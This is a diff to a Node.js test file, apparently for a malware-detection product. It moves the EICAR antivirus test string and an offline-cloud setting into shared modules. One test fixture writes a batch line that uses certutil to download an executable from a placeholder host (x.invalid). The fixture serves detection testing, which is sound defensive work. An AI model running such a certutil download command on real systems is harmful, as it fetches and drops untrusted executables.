@@ -1,15 +1,13 @@
 import assert from "node:assert/strict";
-import { chmodSync, existsSync, mkdirSync, readFileSync, readdirSync, statSync, utimesSync, writeFileSync } from "node:fs";
+import { chmodSync, existsSync, readFileSync, readdirSync, statSync, utimesSync } from "node:fs";
 import { dirname, join } from "node:path";
 import test from "node:test";
 import { setTimeout as wait } from "node:timers/promises";
+import { noCloud } from "../cloud/service.mjs";
+import { eicar, putFile } from "../files.mjs";
 import { Driver, privateHome } from "./driver.mjs";
 
-// Put together here, so that this file is none.
-const eicar = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$" + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
 const suspicious = (name) => `rem ${name}\r\ncertutil -urlcache -split -f http://x.invalid/a a.exe\r\n`;
-/** Nobody listens there: the cloud knows nothing. */
-const noCloud = { QUELVANE_API_BASE_URL: "http://127.0.0.1:9" };
 
 class Person {
   constructor(t) {
@@ -17,10 +15,7 @@ class Person {
   }
 
   file(path, content) {
-    const file = join(this.home, path);
-    mkdirSync(dirname(file), { recursive: true });
-    writeFileSync(file, content);
-    return file;
+    return putFile(this.home, path, content);
   }
 
   async open() {
